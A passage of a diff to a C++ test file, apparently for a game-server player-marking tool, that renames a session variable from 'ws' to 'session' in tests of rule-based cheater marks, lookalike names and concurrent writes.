     load(*again, "#  7 \"Renamed\" [U:1:2001] 00:01\n#  8 \"Now plain\" [U:1:2003] 00:01\n",
          DAY + 3600);
@@ -741,15 +741,15 @@ TEST_F(Workflow, ARulesFileReadInPartKeepsItsSoundRules) {
         {"description": "numbered bots", "actions": {"mark": ["cheater"]},
          "triggers": {"username_text_match": {"mode": "regex", "patterns": ["Lag-Bot \\d+"]}}},
         {"description": "no triggers", "actions": {"mark": ["cheater"]}, "triggers": 7}]})");
-    auto ws = started();
-    const std::vector<std::string> told = notice(*ws);
+    auto session = started();
+    const std::vector<std::string> told = notice(*session);
     ASSERT_EQ(told.size(), 1u);
     EXPECT_EQ(told[0].rfind("A rule of mixed.json could not be used: rule ", 0), 0u) << told[0];
     EXPECT_NE(told[0].find("(and 1 more)"), std::string::npos) << told[0];
-    load(*ws, BOTS, DAY);
-    EXPECT_EQ(ws->tints().at(0), Tint::Bad);
-    EXPECT_EQ(notice(*ws).size(), 1u);  // the file's problems are not told again
-    HistoryUnit& history = ws->get<HistoryUnit>();
+    load(*session, BOTS, DAY);
+    EXPECT_EQ(session->tints().at(0), Tint::Bad);
+    EXPECT_EQ(notice(*session).size(), 1u);  // the file's problems are not told again
+    HistoryUnit& history = session->get<HistoryUnit>();
     history.search("rule:NUMBERED");
     ASSERT_EQ(history.players().size(), 1u);
     EXPECT_EQ(history.players().cell(0, PlayersColumn::Name), "Lag-Bot 12");
@@ -769,20 +769,20 @@ TEST_F(Workflow, RulesThatMarkTheSamePlayersKeepOneMarkEach) {
     list("bots.json", R"({"file_info": {"title": "Bot rules"}, "rules": [)" +
                           rule("rule A", "Lag", "cheater") + "," +
                           rule("rule B", "Bot", "suspicious") + "]}");
-    auto ws = started();
-    load(*ws, BOTS, DAY);
+    auto session = started();
+    load(*session, BOTS, DAY);
     const fs::path kept = dir / "lystrel-rule-marks.json";
     const safe_file::Stamp first = safe_file::stamp(kept);
     for (int again = 1; again <= 3; ++again) {
-        load(*ws, BOTS, DAY + again);
+        load(*session, BOTS, DAY + again);
         EXPECT_EQ(safe_file::stamp(kept), first) << "written again at Load " << again;
     }
     // One account on two rows, each of one rule: one mark, written once, seen under one name.
     const std::string twice = "#  1 \"Lag 1\" [U:1:2009] 00:01\n#  2 \"Bot 2\" [U:1:2009] 00:01\n";
-    load(*ws, twice, DAY + 10);
+    load(*session, twice, DAY + 10);
     const safe_file::Stamp merged = safe_file::stamp(kept);
     for (int again = 11; again <= 13; ++again) {
-        load(*ws, twice, DAY + again);
+        load(*session, twice, DAY + again);
         EXPECT_EQ(safe_file::stamp(kept), merged) << "written again at Load " << again;
     }
     const MarksFile marks(kept);
@@ -792,7 +792,7 @@ TEST_F(Workflow, RulesThatMarkTheSamePlayersKeepOneMarkEach) {
     ASSERT_NE(both, nullptr);
     EXPECT_EQ(both->attributes, (std::vector<std::string>{"cheater", "suspicious"}));
     EXPECT_EQ(MarksFile::note_of(*both), "rule \"rule A\", Bot rules; rule \"rule B\", Bot rules");
-    HistoryUnit& history = ws->get<HistoryUnit>();
+    HistoryUnit& history = session->get<HistoryUnit>();
     for (const char* search : {"rule:rule A", "rule:rule B"}) {
         history.search(search);
         EXPECT_GE(history.players().size(), 2u) << search;
@@ -810,48 +810,48 @@ TEST_F(Workflow, ARemovedRuleMarkStaysRemoved) {
     };
     list("bots.json", rules("lag bots"));
     const std::uint64_t bot = make_steam64("[U:1:2001]");
-    auto ws = started();
-    load(*ws, BOTS, DAY);
-    MarksUnit& marks = ws->get<MarksUnit>();
+    auto session = started();
+    load(*session, BOTS, DAY);
+    MarksUnit& marks = session->get<MarksUnit>();
     ASSERT_NE(marks.rule_marks().find(bot), nullptr);
     marks.unmark(bot);
     EXPECT_EQ(marks.rule_marks().find(bot), nullptr);
-    load(*ws, BOTS, DAY + 1);
+    load(*session, BOTS, DAY + 1);
     EXPECT_EQ(marks.rule_marks().find(bot), nullptr);
-    EXPECT_FALSE(ws->row_facts(0).marked);
-    ws.reset();
-    ws = started();
-    load(*ws, BOTS, DAY + 2);
-    EXPECT_EQ(ws->get<MarksUnit>().rule_marks().find(bot), nullptr) << "back after a start";
+    EXPECT_FALSE(session->row_facts(0).marked);
+    session.reset();
+    session = started();
+    load(*session, BOTS, DAY + 2);
+    EXPECT_EQ(session->get<MarksUnit>().rule_marks().find(bot), nullptr) << "back after a start";
 
     // The rule changed: it marks again.
     list("bots.json", rules("lag bots, numbered"));
-    ws->get<ListsUnit>().read();
-    settle(*ws);
-    load(*ws, BOTS, DAY + 3);
-    ASSERT_NE(ws->get<MarksUnit>().rule_marks().find(bot), nullptr);
+    session->get<ListsUnit>().read();
+    settle(*session);
+    load(*session, BOTS, DAY + 3);
+    ASSERT_NE(session->get<MarksUnit>().rule_marks().find(bot), nullptr);
 
     // Removed again, then marked by the user: the rule may mark again.
-    ws->get<MarksUnit>().unmark(bot);
-    load(*ws, BOTS, DAY + 4);
-    EXPECT_EQ(ws->get<MarksUnit>().rule_marks().find(bot), nullptr);
-    ws->get<MarksUnit>().set_mark(bot, "suspicious", true);
-    load(*ws, BOTS, DAY + 5);
-    EXPECT_NE(ws->get<MarksUnit>().rule_marks().find(bot), nullptr);
+    session->get<MarksUnit>().unmark(bot);
+    load(*session, BOTS, DAY + 4);
+    EXPECT_EQ(session->get<MarksUnit>().rule_marks().find(bot), nullptr);
+    session->get<MarksUnit>().set_mark(bot, "suspicious", true);
+    load(*session, BOTS, DAY + 5);
+    EXPECT_NE(session->get<MarksUnit>().rule_marks().find(bot), nullptr);
 }
 
 // A copy of a name with a Cyrillic letter in it is told as an exact copy is.
 TEST_F(Workflow, ALookalikeNameIsToldAsACopy) {
-    auto ws = started();
-    load(*ws,
+    auto session = started();
+    load(*session,
          "#  412 \"Scout Main\" [U:1:3001] 00:01\n"
          "#  7 \"S\xD1\x81out Main\" [U:1:3002] 00:01\n",
          DAY);
     if (!lookalike_key("x")) {
         GTEST_SKIP() << "no ICU here: only exact copies are found";
     }
-    EXPECT_EQ(ws->tints(), (std::vector<Tint>{Tint::Name, Tint::Name}));
-    EXPECT_EQ(ws->row_facts(0).lines.front(), "Name: looks like #412's name");
+    EXPECT_EQ(session->tints(), (std::vector<Tint>{Tint::Name, Tint::Name}));
+    EXPECT_EQ(session->row_facts(0).lines.front(), "Name: looks like #412's name");
 }
 
 // One step of one copy of the program.
@@ -862,15 +862,15 @@ struct Step {
 
 // What each copy does, in its own order: Loads, marks, a note, a mark taken back, columns.
 // Copy 0 marks the listing's rows 0 and 2, copy 1 rows 1 and 3.
-void run(Session& ws, Handed& handed, int copy, int what, std::int64_t now) {
+void run(Session& session, Handed& handed, int copy, int what, std::int64_t now) {
     const std::size_t first = static_cast<std::size_t>(copy);
-    const auto player = [&ws](std::size_t row) { return ws.shown()->players.at(row); };
-    MarksUnit& marks = ws.get<MarksUnit>();
+    const auto player = [&session](std::size_t row) { return session.shown()->players.at(row); };
+    MarksUnit& marks = session.get<MarksUnit>();
     switch (what) {
         case 0:
         case 5:
-            ws.load(LISTING, now);
-            handed.settle(ws);
+            session.load(LISTING, now);
+            handed.settle(session);
             break;
         case 1:
             marks.set_mark(player(first), CHEATER, true, now);
@@ -879,11 +879,11 @@ void run(Session& ws, Handed& handed, int copy, int what, std::int64_t now) {
             marks.set_note(player(first + 2), "note of copy " + std::to_string(copy), now);
             break;
         case 3:
-            ws.get<ColumnsUnit>().show_column(static_cast<std::size_t>(1 + copy),
+            session.get<ColumnsUnit>().show_column(static_cast<std::size_t>(1 + copy),
                                               true);  // Steam2, Steam3
             break;
         case 4:
-            ws.get<ColumnsUnit>().add_custom({"Column of copy " + std::to_string(copy), "${name}"});
+            session.get<ColumnsUnit>().add_custom({"Column of copy " + std::to_string(copy), "${name}"});
             break;
         case 6:
             marks.set_mark(player(first), RACIST, true, now);
@@ -972,13 +972,13 @@ TEST_F(Workflow, TwoProcessesAtOnceLoseNothing) {
         ASSERT_GE(children[copy], 0);
         if (children[copy] == 0) {
             Handed handed;
-            Session ws(dir, handed.post());
-            ws.start(DAY);
-            handed.settle(ws);
+            Session session(dir, handed.post());
+            session.start(DAY);
+            handed.settle(session);
             std::int64_t now = DAY;
             for (int round = 0; round < ROUNDS; ++round) {
                 for (int what = 0; what < STEPS; ++what) {
-                    run(ws, handed, copy, what, now++);
+                    run(session, handed, copy, what, now++);
                 }
             }
             ::_exit(0);
